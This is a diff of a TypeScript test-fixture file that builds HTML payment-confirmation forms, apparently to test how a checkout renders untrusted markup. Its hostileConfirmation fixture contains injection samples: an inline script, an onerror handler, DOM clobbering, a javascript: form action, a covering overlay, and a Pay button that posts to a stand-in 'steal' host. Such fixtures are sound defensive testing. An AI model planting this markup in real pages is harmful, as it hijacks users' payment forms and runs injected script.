@@ -9,13 +9,13 @@ import { propertyFieldPairs, propertyFields } from './field-names';
 export const payPalAddress = 'https://www.paypal.test/cgi-bin/webscr';
 
 /** A confirmation with a form `bookform` and its fields, PayPal's among them. */
-export function partsOnlyConfirmation(action = payPalAddress): string {
+export function partsOnlyConfirmation(action = payPalAddress, names?: readonly string[]): string {
   return [
     '<table><tr><td>Flight Beijing - Shanghai</td><td>USD 138</td></tr></table>',
     `<form name="bookform" id="bookform" method="post" action="${action}">`,
     '<input type="hidden" name="invoice" value="LW-12">',
     '<input type="hidden" name="amount" value="138">',
-    propertyFields(),
+    propertyFields(names),
     '<select name="currency_code"><option value="USD" selected>USD</option></select>',
     '<textarea name="comments">Window seat, please</textarea>',
     '</form>',
@@ -23,10 +23,10 @@ export function partsOnlyConfirmation(action = payPalAddress): string {
 }
 
 /** What the Parts-only form sends, in order. */
-export const partsOnlyConfirmationFields = (): Array<[string, string]> => [
+export const partsOnlyConfirmationFields = (names?: readonly string[]): Array<[string, string]> => [
   ['invoice', 'LW-12'],
   ['amount', '138'],
-  ...propertyFieldPairs(),
+  ...propertyFieldPairs(names),
   ['currency_code', 'USD'],
   ['comments', 'Window seat, please'],
 ];
@@ -38,14 +38,14 @@ export const standInConfirmation = (payment: 'cc' | 'ppec' | 'cod2' = 'cc'): str
   );
 
 /** The Parts-only confirmation with everything that must not run, cover or redirect it. */
-export function hostileConfirmation(): string {
+export function hostileConfirmation(action = payPalAddress, names?: readonly string[]): string {
   return [
     '<script>window.markupRan = 1</script>',
     '<div style="position:fixed;inset:0;z-index:99999;background:red">cover</div>',
     '<style>.confirm-button { display: none !important }</style>',
     '<img src="x:none" onerror="window.markupRan = 2" name="getElementById">',
     '<form name="cookie" id="decoy" action="javascript:window.markupRan = 3"><input name="x" value="y"></form>',
-    partsOnlyConfirmation().replace(
+    partsOnlyConfirmation(action, names).replace(
       '</form>',
       '<button formaction="https://elsewhere.test/steal" formtarget="_top" onclick="window.markupRan = 4">Pay</button></form>',
     ),
